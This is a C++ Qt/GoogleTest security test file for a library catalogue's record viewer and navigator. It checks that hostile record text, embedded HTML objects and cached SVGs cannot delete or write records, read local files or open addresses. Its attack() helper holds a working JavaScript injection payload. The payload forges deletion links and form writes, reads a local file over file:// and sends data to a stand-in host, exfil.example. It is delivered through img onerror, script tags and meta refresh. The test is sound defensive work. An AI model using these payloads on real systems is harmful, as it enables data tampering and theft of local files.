// Record texts reach the viewers' and the navigator's pages as formats print
// them: markup and scripts in a record, a field 953 object or a cached server
// file must not run commands, read local files or open anything on their own.
#include "common/MessageBox.h"
#include "common/TextEscapes.h"
#include "tests/viewer/PageScript.h"
#include "tests/viewer/ViewerFixture.h"
#include "viewer/NavigatorCache.h"
#include "viewer/ui/DesktopOpen.h"
#include "viewer/ui/FormForEntryMemo.h"
#include "viewer/ui/NavigatorPage.h"
#include "viewer/ui/NavigatorSchemes.h"
#include "viewer/ui/RecordViewerEntry.h"
#include "viewer/ui/ViewerBrowser.h"
#include "viewer/ui/WebNavigatorForm.h"

#include <QComboBox>
#include <QFile>
#include <QImage>
#include <QPainter>
#include <QPdfWriter>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>
#include <gtest/gtest.h>
#include <memory>
#include <vector>

namespace {

const QString kSecret = QStringLiteral("SECRET-7311");

class PageSecurity : public ViewerServerTest {
protected:
    void SetUp() override {
        ViewerServerTest::SetUp();
        if (HasFatalFailure())
            return;
        msgbox::resetForTest();
        SetDesktopOpenerForTest([this](const QUrl &url) {
            desktop_.push_back(url);
            return true;
        });
        QFile secret(private_.filePath(QStringLiteral("secret.txt")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
        secret.write(kSecret.toUtf8());
        secretPath_ = secret.fileName();
        victim_ = writeRecord("KVCAT", {{920, "PAZK"}, {200, "^AЖертва"}});
    }
    void TearDown() override {
        SetDesktopOpenerForTest({});
        delete WebNavigatorForm;
        WebNavigatorForm = nullptr;
        delete FormForEntryMemo;
        msgbox::resetForTest();
        ViewerServerTest::TearDown();
    }

    // What a hostile text tries: delete the victim through a link it clicks
    // and through its own address, write a record through a form it submits,
    // read a local file and write it into a record, and send a web address to
    // the desktop. Single quotes only, and no "^": it sits in a record field.
    QString attack() const {
        return QStringLiteral(
                   "var v=%1;"
                   "function go(h){var a=document.createElement('a');a.href=h;"
                   "document.body.appendChild(a);a.click();}"
                   "go('KVORN:6,,KVCAT,,?ENTRY_MFN=-'+v);"
                   "var f=document.createElement('form');f.method='post';"
                   "f.action='KVORN:6,,KVCAT,webfull';var i=document.createElement('input');"
                   "i.name='200R21STR';i.value='PWNED';f.appendChild(i);"
                   "document.body.appendChild(f);try{f.requestSubmit();}catch(e){}"
                   "try{f.submit();}catch(e){}"
                   "fetch('file://%2').then(function(r){return r.text();}).then(function(t){"
                   "document.body.insertAdjacentText('beforeend',t);"
                   "go('KVORN:6,,KVCAT,,?ENTRY_MFN=0&200R21STR='+t);});"
                   "go('https://exfil.example/?v='+v);"
                   "setTimeout(function(){location.href='KVORN:6,,KVCAT,,?ENTRY_MFN=-'+v;},300);")
            .arg(victim_)
            .arg(secretPath_);
    }

    // The catalogue's next MFN as the server tells it.
    std::string maxMfn() {
        TStringList answer;
        EXPECT_EQ(RequestMaxMfn("KVCAT", answer), 1);
        std::string text;
        for (int i = 0; i < answer.Count(); ++i)
            text += answer[i] + "\n";
        return text;
    }
    bool victimDeleted() {
        TStringList record;
        EXPECT_EQ(RequestReadRecord("KVCAT", victim_, false, record), 1);
        return IsRecordDeleted(record);
    }

    QTemporaryDir private_;
    QString secretPath_;
    int victim_ = 0;
    std::vector<QUrl> desktop_;
};

// Each carrier shows its page and is given time to act; afterwards no record
// has changed, the secret file appears nowhere, and nothing went to the
// navigator or the desktop. The navigator asks before a write it did not get
// from the user's click, and the answer here is No.
TEST_F(PageSecurity, HostileTextsRunNoCommandsReadNoFilesAndOpenNothing) {
    const QString script = attack();
    const int carrierTitle = writeRecord(
        "KVCAT",
        {{920, "PAZK"},
         {200, wideToUtf8(QStringLiteral("^AНоситель<img src=x onerror=\"%1\">").arg(script))}});
    const int refreshTitle = writeRecord(
        "KVCAT",
        {{920, "PAZK"},
         {200, "^AОбновление<meta http-equiv=refresh content=\"0;url=KVORN:6,,KVCAT,,?ENTRY_MFN=-" +
                   std::to_string(victim_) + "\">"}});
    const std::string object = UrlEncodeText("<html><body><p>Object-HTM</p><script>" +
                                             wideToUtf8(script) + "</script></body></html>");
    const int carrierObject = writeRecord(
        "KVCAT", {{920, "PAZK"}, {200, "^AС объектом"}, {953, "^AHTM^TСтраница^B" + object}});
    QFile svg(CacheFilePath(ServerFileCacheName("10", "KVCAT", "evil.svg")));
    ASSERT_TRUE(svg.open(QIODevice::WriteOnly));
    svg.write(("<svg xmlns='http://www.w3.org/2000/svg'><text y='20'>Picture-SVG</text><script>" +
               wideToUtf8(script) + "</script></svg>")
                  .c_str());
    svg.close();

    enum Where { Viewer, Navigator };
    struct Carrier {
        const char *name;
        Where where;
        std::string address; // the navigator's start, or the viewer's MFN
        int mfn;
        QString shows;
    };
    const Carrier carriers[] = {
        {"record title in the record viewer", Viewer, {}, carrierTitle, QStringLiteral("Носитель")},
        {"meta refresh in the record viewer",
         Viewer,
         {},
         refreshTitle,
         QStringLiteral("Обновление")},
        {"record title in the navigator's record page", Navigator,
         "KVORN:1,,KVCAT,webfull,@" + std::to_string(carrierTitle), 0, QStringLiteral("Носитель")},
        {"field 953 HTM object", Navigator,
         "KVORN:3,12,KVCAT," + std::to_string(carrierObject) + ",1", 0,
         QStringLiteral("Object-HTM")},
        {"cached server .svg", Navigator, "KVORN:3,10,KVCAT,evil.svg", 0,
         QStringLiteral("Picture-SVG")},
    };
    for (const Carrier &carrier : carriers) {
        SCOPED_TRACE(carrier.name);
        const std::string before = maxMfn();
        QWebEngineView *browser = nullptr;
        if (carrier.where == Viewer) {
            TViewerInput in = input(1);
            in.Mfns = mfnList({carrier.mfn});
            TFormForEntryMemo *viewer = ShowRecordViewer(nullptr, in);
            viewer->FormatComboBox->setCurrentIndex(0); // the full description as a page
            browser = viewer->DisplayWebBrowser;
        } else {
            TWebNavigatorForm *navigator = CreateWebNavigatorForm(nullptr);
            navigator->NavigatorMode = 2;
            navigator->StartUrl = carrier.address;
            navigator->LastUrl.clear();
            navigator->show();
            browser = navigator->WebBrowser1;
        }
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                return runPageScript(browser,
                                     QStringLiteral("document.documentElement ? "
                                                    "document.documentElement.textContent : ''"))
                    .toString()
                    .contains(carrier.shows);
            },
            30000))
            << browser->url().toString().toStdString() << " "
            << runPageScript(browser, QStringLiteral("document.documentElement.outerHTML"))
                   .toString()
                   .left(300)
                   .toStdString();
        const std::size_t stacked = WebNavigatorForm ? WebNavigatorForm->Stack().size() : 0;
        QTest::qWait(2000);
        EXPECT_EQ(maxMfn(), before);
        EXPECT_FALSE(victimDeleted());
        EXPECT_FALSE(runPageScript(browser, QStringLiteral("document.documentElement.outerHTML"))
                         .toString()
                         .contains(kSecret));
        EXPECT_TRUE(desktop_.empty());
        for (const auto &box : msgbox::shown())
            EXPECT_EQ(box.icon, msgbox::Question) << box.text.toStdString();
        if (carrier.where == Viewer) {
            EXPECT_TRUE(!WebNavigatorForm || !WebNavigatorForm->isVisible());
            FormForEntryMemo->close();
        } else {
            EXPECT_EQ(WebNavigatorForm->Stack().size(), stacked);
            WebNavigatorForm->close();
        }
        msgbox::resetForTest();
    }
}

// The navigator's own pages keep their scripts, but a page cannot read a
// local file, and a write that a script asks for runs only when the user
// agrees to it.
TEST_F(PageSecurity, NavigatorPagesReadNoFileAndAskBeforeAScriptWrites) {
    TWebNavigatorForm *navigator = CreateWebNavigatorForm(nullptr);
    navigator->NavigatorMode = 2;
    navigator->StartUrl = "KVORN:1,,KVCAT,webfull,@" + std::to_string(victim_);
    navigator->LastUrl.clear();
    navigator->show();
    QWebEngineView *browser = navigator->WebBrowser1;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return navigator->PagesLoaded() >= 1 &&
                   runPageScript(browser, QStringLiteral("document.title")).toString() == u"Жертва";
        },
        30000));
    // The page's own script (its world, not the workstation's).
    browser->page()->runJavaScript(
        QStringLiteral(
            "window.__read = 'pending';"
            "fetch('file://%1').then(function (r) { return r.text(); }).then("
            "function (t) { window.__read = t; }, function () { window.__read = 'no'; });")
            .arg(secretPath_));
    QVariant read;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            bool done = false;
            browser->page()->runJavaScript(QStringLiteral("window.__read"),
                                           [&](const QVariant &value) {
                                               read = value;
                                               done = true;
                                           });
            return QTest::qWaitFor([&] { return done; }, 5000) && read.toString() != u"pending";
        },
        10000));
    EXPECT_EQ(read.toString(), u"no");

    // A script's deletion runs once the user says Yes.
    msgbox::setNextAnswer(msgbox::Yes);
    browser->page()->runJavaScript(
        QStringLiteral("location.href = 'KVORN:6,,KVCAT,webfull?ENTRY_MFN=-%1'").arg(victim_));
    // The question, then the save's own message ("Запись сохранена").
    ASSERT_TRUE(QTest::qWaitFor([&] { return msgbox::shown().size() >= 2; }, 20000))
        << "the question and the save's message did not both come: " << msgbox::shown().size()
        << " shown";
    EXPECT_TRUE(victimDeleted());
    EXPECT_TRUE(msgbox::shown()[1].text.startsWith(u"Запись сохранена - MFN="))
        << msgbox::shown()[1].text.toStdString();
    EXPECT_EQ(msgbox::shown()[0].icon, msgbox::Question);
}

// Documents a page links to open inside the viewer ([Main] LINKINNEWWINDOW
// off): a PDF in the browser's PDF viewer, a document the browser cannot show
// through the desktop's handler, anything else with the "File open error"
// message.
TEST_F(PageSecurity, DocumentsOpenInThePdfViewerOrOnTheDesktop) {
    settings_.SetOn(Key("LINKINNEWWINDOW"), false);
    const QString pdf = work_.filePath(QStringLiteral("@KVORN_10_KVCAT_book.pdf"));
    {
        QPdfWriter writer(pdf);
        QPainter painter(&writer);
        painter.drawText(100, 100, QStringLiteral("Учебник"));
    }
    TViewerInput in = input(1);
    in.Mfns = mfnList({1});
    TFormForEntryMemo *viewer = ShowRecordViewer(nullptr, in);
    TViewerBrowser *browser = viewer->DisplayWebBrowser;
    viewer->DisplayWebBrowserBeforeNavigate2(QStringLiteral("KVORNFILE:") + pdf);
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            return runPageScript(browser,
                                 QStringLiteral(
                                     "!!document.querySelector('embed[type=\"application/pdf\"]')"))
                .toBool();
        },
        20000));
    EXPECT_EQ(browser->url(), NavigatorFileUrl(pdf));
    EXPECT_TRUE(desktop_.empty());

    const struct {
        const char *name;
        const char *content;
        bool desktop;
    } files[] = {
        {"@KVORN_10_KVCAT_plan.doc", "plan", true},
        {"@KVORN_10_KVCAT_tool.bin",
         "\x7f"
         "ELF\x02\x01\x01",
         false},
    };
    for (const auto &file : files) {
        SCOPED_TRACE(file.name);
        msgbox::resetForTest();
        desktop_.clear();
        QFile out(work_.filePath(QString::fromLatin1(file.name)));
        ASSERT_TRUE(out.open(QIODevice::WriteOnly));
        out.write(file.content);
        out.close();
        viewer->DisplayWebBrowserBeforeNavigate2(QStringLiteral("KVORNFILE:") + out.fileName());
        ASSERT_TRUE(QTest::qWaitFor([&] { return !desktop_.empty() || !msgbox::shown().isEmpty(); },
                                    20000));
        if (file.desktop) {
            ASSERT_EQ(desktop_.size(), 1u);
            EXPECT_EQ(desktop_[0], QUrl::fromLocalFile(out.fileName()));
        } else {
            EXPECT_TRUE(desktop_.empty());
            EXPECT_TRUE(msgbox::shown()[0].text.startsWith(u"File open error - "));
        }
    }
}

// A cache file whose name holds "%", "#" or "?" still shows as an image.
TEST_F(PageSecurity, CacheImagesWithAddressCharactersInTheirNamesShow) {
    TViewerBrowser browser;
    browser.resize(300, 200);
    browser.show();
    QImage picture(12, 7, QImage::Format_RGB32);
    picture.fill(Qt::red);
    const QString path = work_.filePath(QStringLiteral("@KVORN_10_KVCAT_a%25b#c?d.png"));
    ASSERT_TRUE(picture.save(path, "PNG"));
    EXPECT_EQ(kvornFilePath(QUrl(kvornFileUrl(path))), path);
    browser.ShowPage(
        QStringLiteral("<html><body><img src=\"%1\"></body></html>").arg(kvornFileUrl(path)));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            return runPageScript(&browser, QStringLiteral("document.images[0].naturalWidth"))
                       .toInt() == 12;
        },
        10000));
}

TEST(AddressForLog, KeepsTheSchemeAndCommandOnly) {
    const struct {
        const char *address;
        const char *logged;
    } cases[] = {
        {"KVORN:6,,KVCAT,webfull?ENTRY_MFN=-54&200R21STR=Иванов", "KVORN:6..."},
        {"KVORNFILE:/home/user/private/notes.txt", "KVORNFILE:/home/..."},
        {"https://exfil.example/?v=secret", "https://exfil.ex..."},
        {"KVORN:1", "KVORN:1"},
    };
    for (const auto &c : cases)
        EXPECT_EQ(AddressForLog(QString::fromUtf8(c.address)).toStdString(), c.logged) << c.address;
}

} // namespace
